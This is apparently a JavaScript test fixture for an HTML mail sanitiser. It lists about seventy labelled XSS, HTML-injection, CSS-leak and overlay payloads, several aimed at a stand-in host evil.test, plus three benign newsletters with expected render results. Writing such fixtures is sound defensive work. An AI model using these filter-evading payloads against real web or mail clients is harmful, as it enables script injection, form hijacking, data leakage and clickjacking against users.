// HTML mail parts for the sanitiser's browser test. A hostile part tries to
// run script (it calls __pwn or alert), to leave the page, to frame or load
// another site (evil.test), to post a form, or to cover the page's own link
// and button. A newsletter is ordinary HTML mail that must still render.

export const hostile = [
  ['script element', '<p>hi</p><script>__pwn("script")</script>'],
  ['script with src', '<script src="http://evil.test/x.js"></script>'],
  ['img onerror', '<img src=x onerror=__pwn("img-onerror")>'],
  ['img with slashes for blanks', '<img/src=x/onerror=__pwn("img-slashes")>'],
  ['quoted value then handler', '<img src="x"onerror="__pwn(\'img-quote\')">'],
  ['handler in upper case', '<IMG SRC=x ONERROR=__pwn("upper")>'],
  ['svg onload', '<svg onload=__pwn("svg-onload")><circle r=5 /></svg>'],
  ['script inside svg', '<svg><script>__pwn("svg-script")</script></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin=__pwn("svg-animate") attributeName=x dur=1s /></svg>'],
  ['svg set javascript href',
    '<svg><a><set attributeName=href to="javascript:__pwn(\'svg-set\')" /><text y=20>x</text></a></svg>'],
  ['math mglyph style confusion', '<math><mtext><table><mglyph><style><img src=x onerror=__pwn("math")>'],
  ['javascript link with tab entity', '<a id=v href="jav&#x09;ascript:__pwn(\'tab\')">click</a>'],
  ['javascript link in mixed case with blanks', '<a href="  JaVaScRiPt:__pwn(\'case\')">click</a>'],
  ['javascript link with named colon', '<a href="javascript&colon;__pwn(\'colon\')">click</a>'],
  ['javascript link in decimal references',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__pwn(\'dec\')">click</a>'],
  ['javascript link with a control byte', '<a href="\u0001javascript:__pwn(\'ctl\')">click</a>'],
  ['javascript link with NUL', '<a href="java\u0000script:__pwn(\'nul\')">click</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">click</a>'],
  ['data html link', '<a href="data:text/html,<script>alert(1)</script>">click</a>'],
  ['iframe javascript', '<iframe src="javascript:parent.__pwn(\'iframe\')"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwn(\'srcdoc\')</script>"></iframe>'],
  ['iframe of another site', '<iframe src="http://evil.test/frame"></iframe>'],
  ['frameset', '<frameset><frame src="http://evil.test/frame"></frameset>'],
  ['object', '<object data="http://evil.test/x.swf"></object>'],
  ['embed', '<embed src="http://evil.test/x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.test/refresh">'],
  ['meta refresh to javascript', '<meta http-equiv="refresh" content="0;url=javascript:__pwn(\'refresh\')">'],
  ['meta referrer', '<meta name="referrer" content="unsafe-url">'],
  ['meta cookie and policy', '<meta http-equiv="Set-Cookie" content="a=b"><meta http-equiv="Content-Security-Policy" content="img-src *">'],
  ['form posting elsewhere', '<form action="http://evil.test/post" method="post"><input name=q><button>Go</button></form>'],
  ['button taking over the page form', '<button form="own-form" formaction="http://evil.test/steal">Send</button>'],
  ['input joining the page form', '<input form="own-form" name="to" value="evil@evil.test">'],
  ['base tag', '<base href="http://evil.test/">'],
  ['link stylesheet', '<link rel="stylesheet" href="http://evil.test/x.css">'],
  ['style import', '<style>@import url(http://evil.test/import.css);</style>'],
  ['style hiding the page', '<style>a{display:none!important} form, button{visibility:hidden} body{display:none}</style>'],
  ['style reaching the page by sibling', '<style>* ~ a, * + pre, div ~ pre{display:none}</style><div>x</div>'],
  ['fixed overlay attribute',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red;z-index:2147483647">overlay</div>'],
  ['absolute overlay class',
    '<style>.ov{position:absolute;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99}</style><div class=ov>o</div>'],
  ['sticky overlay', '<div style="position:sticky;bottom:0;height:100vh;background:red">s</div>'],
  ['fixed everything', '<style>@media all{*{position:fixed!important;inset:0!important}}</style><p>x</p>'],
  ['fixed written with references', '<div style="position:f&#x69;xed;inset:0;background:red">r</div>'],
  ['fixed written with a CSS escape', '<style>div{position:\\66ixed;inset:0;background:red}</style><div>c</div>'],
  ['relative offset over the page', '<div style="position:relative;top:600px;height:2000px;background:red">down</div>'],
  ['negative margins', '<div style="margin-top:-3000px;margin-bottom:-3000px;height:6000px;background:red">m</div>'],
  ['transform over the page', '<div style="transform:translateY(500px) scale(20);background:red">t</div>'],
  ['style reading the check value out of image URLs',
    '<img src="cid:logo"><style>img[src*="check=4"], img:has(~ [src]), [style*=check]{background:url(http://evil.test/leak)}'
    + ' img{content:attr(src)}</style><div style="background:url(cid:bg)">b</div>'],
  ['css javascript url', '<div style="background:url(javascript:__pwn(\'cssurl\'))">x</div>'],
  ['css expression and behavior', '<div style="width:expression(__pwn(\'expr\'));behavior:url(x.htc)">x</div>'],
  ['textarea raw text', '<textarea><img src=x onerror=__pwn("textarea")></textarea>'],
  ['noscript confusion', '<noscript><p title="</noscript><img src=x onerror=__pwn(\'noscript\')>"></noscript>'],
  ['title raw text', '<title><img src=x onerror=__pwn("title")></title>'],
  ['style raw text', '<style><img src=x onerror=__pwn("style")></style>'],
  ['style closed inside a string', '<style>a{content:"</style><img src=x onerror=__pwn(\'stylestr\')>"}</style>'],
  ['xmp raw text', '<xmp><img src=x onerror=__pwn("xmp")></xmp>'],
  ['abrupt comment', '<!--><img src=x onerror=__pwn("comment")>-->'],
  ['cdata outside foreign content', '<![CDATA[><img src=x onerror=__pwn("cdata")>]]>'],
  ['details ontoggle', '<details open ontoggle=__pwn("toggle")>d</details>'],
  ['body onload', '<body onload=__pwn("body")>'],
  ['input autofocus', '<input autofocus onfocus=__pwn("focus")>'],
  ['marquee', '<marquee onstart=__pwn("marquee")>m</marquee>'],
  ['video source onerror', '<video><source onerror=__pwn("video")></video>'],
  ['template', '<template><img src=x onerror=__pwn("template")></template>'],
  ['plaintext', '<plaintext><img src=x onerror=__pwn("plaintext")>'],
  ['unclosed attribute at the end', '<p>x</p><a href="http://evil.test/'],
  ['unclosed tag at the end', '<p>x</p><img src=x onerror=__pwn("unclosed")'],
  ['unclosed comment at the end', '<p>x</p><!-- swallow the page'],
  ['unclosed elements', '<div><b><table><tr><td><font><ul><li><a href="http://example.com/">open'],
  ['unclosed select and textarea', '<select><option>o<textarea>t'],
  ['stray end tags', '</div></div></center></pre></body></html><p>stray</p>'],
  ['Shift_JIS text around tags', 'ソ表<img src=x onerror=__pwn("sjis")>能'],
  ['popover over the page', '<button popovertarget=p>b</button><div popover id=p style="inset:0">p</div>'],
];

// A 1x1 PNG, for the data: images that mail may carry.
const pixel = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

export const newsletters = [
  {
    name: 'table newsletter',
    html: `<html><head><meta http-equiv="Content-Type" content="text/html; charset=iso-2022-jp">
<title>Weekly news</title>
<style type="text/css">
body { margin: 0; background: #eeeeee; }
.headline { color: #cc0000; font-size: 20px; font-family: "ＭＳ Ｐゴシック", sans-serif; }
table.main td { padding: 8px; }
@media only screen and (max-width: 600px) { .main { width: 100% !important; } }
</style></head>
<body bgcolor="#eeeeee">
<table class="main" width="600" align="center" cellpadding="0" cellspacing="0" border="0" bgcolor="#ffffff">
<tr><td><img src="cid:logo@news.example.com" width="1" height="1" alt="logo"></td></tr>
<tr><td class="headline">今週のお知らせ</td></tr>
<tr><td><font color="#333333" face="Arial">新製品のご案内です。<a href="https://shop.example.com/new?id=1&amp;ref=mail">詳しくはこちら</a></font></td></tr>
<tr><td background="cid:bg@news.example.com"><p class="product-description">Product description: the best widget.</p></td></tr>
<tr><td><img src="${pixel}" alt="pixel"></td></tr>
</table>
</body></html>`,
    expect: { tables: 1, images: 2, links: ['https://shop.example.com/new?id=1&ref=mail'],
      styled: ['.headline', 'color', 'rgb(204, 0, 0)'], text: ['今週のお知らせ', 'Product description'] },
  },
  {
    name: 'outlook mail',
    html: `<html xmlns:o="urn:schemas-microsoft-com:office:office"><head>
<meta name=Generator content="Microsoft Word 15">
<!--[if gte mso 9]><xml><o:OfficeDocumentSettings><o:AllowPNG/></o:OfficeDocumentSettings></xml><![endif]-->
<style><!--
p.MsoNormal, li.MsoNormal { margin:0mm; font-size:11.0pt; font-family:"Calibri",sans-serif; mso-fareast-language:JA; }
.quote { border-left: solid #1F497D 1.5pt; padding: 0 0 0 4pt; color:#1f497d }
--></style></head>
<body lang=JA link="#0563C1" vlink="#954F72">
<div class=WordSection1>
<p class=MsoNormal>お世話になっております。<o:p></o:p></p>
<p class=MsoNormal><span style='font-size:12.0pt;color:#1F497D'>会議の資料を添付します。</span><o:p></o:p></p>
<div class=quote><p class=MsoNormal><b>From:</b> Hanako <a href="mailto:hanako@example.com">hanako@example.com</a></p></div>
<ul><li>議題1</li><li>議題2</li></ul>
</div></body></html>`,
    expect: { tables: 0, images: 0, links: ['mailto:hanako@example.com'],
      styled: ['.quote', 'color', 'rgb(31, 73, 125)'], text: ['会議の資料を添付します。', '議題2'] },
  },
  {
    name: 'responsive newsletter',
    html: `<!DOCTYPE html><html><head><meta charset="utf-8"><meta name="viewport" content="width=device-width">
<style>
.wrapper { max-width: 640px; margin: 0 auto; }
.button { display: inline-block; background: #0066ff; color: #ffffff; padding: 10px 20px; border-radius: 4px; }
h1 { font-size: 28px; }
.grid td { width: 50%; vertical-align: top; }
</style></head><body>
<div class="wrapper">
<center><h1>Spring Sale</h1></center>
<table class="grid" role="presentation"><tr>
<td><img src="cid:item1" alt="Item 1"><h2>Item 1</h2><p>Great value.</p></td>
<td><img src="cid:item2" alt="Item 2"><h2>Item 2</h2><p>Even better.</p></td>
</tr></table>
<p><a class="button" href="https://sale.example.com/?utm_source=mail" target="_blank">Shop now</a></p>
<ol><li>Free shipping</li><li>30-day returns</li></ol>
<p style="font-size:11px;color:#888888">You receive this mail because you subscribed. <a href="https://sale.example.com/unsubscribe">Unsubscribe</a></p>
</div></body></html>`,
    expect: { tables: 1, images: 2, links: ['https://sale.example.com/?utm_source=mail', 'https://sale.example.com/unsubscribe'],
      styled: ['.button', 'background-color', 'rgb(0, 102, 255)'], text: ['Spring Sale', 'Free shipping'] },
  },
];
